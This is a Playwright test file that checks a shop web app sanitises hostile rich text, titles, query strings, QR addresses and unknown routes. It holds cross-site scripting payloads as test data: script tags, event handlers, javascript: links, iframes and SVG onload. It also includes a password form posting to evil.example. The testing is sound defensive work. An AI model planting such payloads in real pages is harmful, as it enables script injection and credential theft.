// Hostile content from the service and the address: nothing it carries runs, the page keeps its
// layout, script or HTML picture addresses are not loaded, and query texts show as text.
import type { Page } from '@playwright/test'
import { afterFrames, test, expect, type Service } from './harness'

/** Watches for anything a payload could make happen: the marker, a dialog, a new window. */
async function watch(page: Page) {
  const dialogs: string[] = []
  const popups: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  page.on('popup', (p) => popups.push(p.url()))
  return {
    dialogs,
    popups,
    marker: () => page.evaluate(() => (window as any).__pwned ?? null),
  }
}

function productWith(s: Service, fields: Record<string, string>): number {
  const { id } = s.get<{ id: number }>('SELECT id FROM goods WHERE total > 0 ORDER BY id LIMIT 1')!
  const set = Object.keys(fields).map((k) => `${k} = @${k}`).join(', ')
  s.app.db.prepare(`UPDATE goods SET ${set} WHERE id = @id`).run({ ...fields, id })
  return id
}

/** The element at the centre of a box is that box's own (nothing lies over it). */
async function onTop(page: Page, selector: string): Promise<boolean> {
  return page.locator(selector).first().evaluate((el) => {
    const r = el.getBoundingClientRect()
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
    return !!hit && (el === hit || el.contains(hit))
  })
}

const RICH: [kind: string, html: string][] = [
  ['script', `<p>好茶</p><script>window.__pwned = 'script'</script>`],
  ['event handlers', `<img src="x-missing.png" onerror="window.__pwned = 'onerror'"><p onclick="window.__pwned = 'onclick'" id="tap-me">点这里</p>`],
  ['javascript: link', `<a id="tap-me" href="javascript:window.__pwned = 'link'">查看详情</a>`],
  ['iframe', `<iframe srcdoc="<script>parent.__pwned = 'iframe'</script>"></iframe><iframe src="javascript:parent.__pwned = 'iframe2'"></iframe><p>茶</p>`],
  ['form', `<form action="https://evil.example/steal" method="post"><input name="password" placeholder="输入密码"><button id="tap-me">提交</button></form>`],
  ['svg with script', `<svg width="20" height="20"><script>window.__pwned = 'svg'</script><a href="javascript:window.__pwned = 'svglink'"><text id="tap-me" y="15">x</text></a></svg><svg onload="window.__pwned = 'svgload'"></svg>`],
  ['off-site link', `<a id="tap-me" href="https://other.site/login" target="_blank">登录领取优惠券</a>`],
  ['protocol-relative link', `<map name="m"><area href="//other.site/a" shape="rect" coords="0,0,99,99"></map><a id="tap-me" href="//other.site/login">登录</a>`],
  ['overlaying CSS', `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">盖住页面</div><style>body{visibility:hidden}</style><div style="margin-top:-2000px;height:3000px;background:blue"></div>`],
]

test.describe('rich text from the service', () => {
  for (const [kind, html] of RICH) {
    test(`${kind}: nothing runs and the product page keeps its layout`, async ({ page, service, openApp }) => {
      const w = await watch(page)
      const id = productWith(service, { content: `<h3>介绍</h3>${html}` })
      await openApp(page, { member: 1, path: `/details?id=${id}` })
      const rich = page.locator('.pd-page .rich-text').first()
      await expect(rich.locator('h3')).toHaveText('介绍')
      await rich.scrollIntoViewIfNeeded()
      const tap = rich.locator('#tap-me')
      if (await tap.count()) await tap.first().click({ force: true })
      // a handler that ran would have run with the tap; a navigation it started shows by the next frames
      await afterFrames(page)

      expect(await w.marker()).toBeNull()
      expect(w.dialogs).toEqual([])
      expect(w.popups).toEqual([])
      expect(page.url()).toContain(`#/details?id=${id}`)
      const found = await rich.evaluate((el) => ({
        banned: el.querySelectorAll('script, iframe, form, input, button, style, object, embed').length,
        handlers: [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].map((a) => a.name)).filter((n) => n.startsWith('on')),
        // every address a link may still follow stays inside the app
        links: [...el.querySelectorAll('[href], [*|href], [target]')].map((n) => n.outerHTML).filter((h) => !/^<a href="#\/[^"]*">/.test(h)),
      }))
      expect(found).toEqual({ banned: 0, handlers: [], links: [] })
      // The header and the bottom bar are still the page's own, uncovered.
      await page.evaluate(() => window.scrollTo(0, 0))
      expect(await onTop(page, '.header-bar__back')).toBe(true)
      expect(await onTop(page, '.pd-bar')).toBe(true)
      await expect(page.locator('body')).toBeVisible()
    })
  }
})

test('a link to one of the shop\'s own screens in rich text still takes the member there', async ({ page, service, openApp }) => {
  const id = productWith(service, { content: '<p>更多好物请看<a href="#/userCenter">会员中心</a>，或<a href="https://other.site">别处</a></p>' })
  await openApp(page, { member: 1, path: `/details?id=${id}` })
  const rich = page.locator('.pd-page .rich-text').first()
  // a link that still led off-site would start loading the other site with the touch
  const leaving: string[] = []
  page.on('request', (r) => void (r.isNavigationRequest() && leaving.push(r.url())))
  await rich.getByText('别处').click()
  await rich.getByText('会员中心').click()
  await expect(page).toHaveURL(/#\/userCenter$/)
  // the second touch came after the first had done whatever it would do
  expect(leaving).toEqual([])
  const { nickname } = service.get<{ nickname: string }>('SELECT nickname FROM members WHERE id = 1')!
  await expect(page.getByText(nickname).first()).toBeVisible()
})

test('a QR address that is no picture is neither shown nor handed to the shell', async ({ page, openApp, shell }) => {
  const w = await watch(page)
  const hostile = `javascript:window.__pwned='qr'`
  let answered = false
  // the service's answer to the QR picture request, as a hostile service would give it
  await page.route(/\/qrimgs\?/, (route) => {
    answered = true
    return route.fulfill({ json: { statusCode: 1, result: hostile } })
  })
  const qrAnswer = page.waitForResponse(/\/qrimgs\?/)
  await openApp(page, { member: 1, path: '/vipCenter' })
  await expect(page.getByRole('heading', { name: '林晓岚' })).toBeVisible()
  await expect.poll(() => answered).toBe(true)
  // the page has read the answer and drawn what it set off
  await (await qrAnswer).finished()
  await afterFrames(page)
  // the small picture, which opens the popup whose picture goes to the shell, is not there to touch
  await expect(page.locator('[data-test="qr"]')).toHaveCount(0)
  const sources = await page.locator('#app img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src') ?? ''))
  expect(sources.filter((s) => /javascript/i.test(s))).toEqual([])
  const calls = await shell.calls(page)
  expect(calls.filter((c) => JSON.stringify(c.payload ?? '').includes('javascript'))).toEqual([])
  expect(await w.marker()).toBeNull()
})

test('service texts with markup show as text; script and HTML picture addresses are not loaded', async ({ page, service, openApp }) => {
  const w = await watch(page)
  const title = `<img src=x onerror="window.__pwned='title'">龙井<b>特价</b>`
  productWith(service, {
    title,
    thumb: `javascript:window.__pwned='thumb'`,
    app_thumb_url: 'data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0nZGF0YSc8L3NjcmlwdD4=',
    ishot: '1',
    isnew: '1',
  })
  const requested: string[] = []
  page.on('request', (r) => requested.push(r.url()))
  await openApp(page, { member: 1, path: '/' })
  await expect(page.getByText(title).first()).toBeVisible()
  const sources = await page.locator('#app img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src') ?? ''))
  expect(sources.filter((s) => /^\s*(javascript|data:text)/i.test(s))).toEqual([])
  expect(requested.filter((u) => /^(javascript|data:text)/i.test(u))).toEqual([])
  expect(await w.marker()).toBeNull()
  expect(w.dialogs).toEqual([])
})

test('query values with markup show as text', async ({ page, openApp }) => {
  const w = await watch(page)
  const hostile = `<img src=x onerror="window.__pwned='query'"><script>window.__pwned='q2'</script>茶`
  await openApp(page, { member: 1, path: `/category/list?pid=1&cid=2&title=${encodeURIComponent(hostile)}` })
  await expect(page.locator('.header-bar__title')).toHaveText(hostile)
  expect(await page.locator('.header-bar__title img, .header-bar__title script').count()).toBe(0)
  expect(await w.marker()).toBeNull()
  expect(w.dialogs).toEqual([])
})

test.describe('an address that names no screen', () => {
  const homeShown = async (page: Page) => {
    await expect(page.locator('.v-tabbar__item.is-active')).toHaveText(/首页/)
    await expect(page.locator('.home__search-text')).toBeVisible()
  }

  for (const [kind, path] of [
    ['an unknown screen', '/nonexistent?from=elsewhere'],
    ['another site', '//evil.example/login'],
    ['a 100 KB path', `/${'x'.repeat(100_000)}`],
  ]) {
    test(`opened straight (${kind}), it opens home in its place`, async ({ page, service, openApp }) => {
      const w = await watch(page)
      await openApp(page, { member: 1, path })
      await expect(page).toHaveURL(`${service.url}/index.html#/`)
      await homeShown(page)
      expect(w.popups).toEqual([])
      // Home took its history entry: one step back leaves the app instead of finding it again.
      await page.goBack()
      expect(page.url()).not.toContain('index.html')
    })
  }

  test('a rich-text link to a screen that does not exist opens home; back returns to the product', async ({ page, service, openApp }) => {
    const id = productWith(service, { content: '<p>更多好物请看<a href="#/no-such-screen?id=3">新品专区</a></p>' })
    const { title } = service.get<{ title: string }>('SELECT title FROM goods WHERE id = ?', id)!
    await openApp(page, { member: 1, path: `/details?id=${id}` })
    const rich = page.locator('.pd-page .rich-text').first()
    await expect(rich).toBeVisible()
    const entries = await page.evaluate(() => history.length)
    await rich.getByText('新品专区').click()
    await expect(page).toHaveURL(`${service.url}/index.html#/`)
    await homeShown(page)
    await expect(page.locator('.pd-page')).toHaveCount(0)
    // The link's entry became home's: one step back is the product again.
    expect(await page.evaluate(() => history.length)).toBe(entries + 1)
    await page.goBack()
    await expect(page).toHaveURL(new RegExp(`#/details\\?id=${id}$`))
    await expect(page.locator('.pd-page').getByText(title).first()).toBeVisible()
  })
})
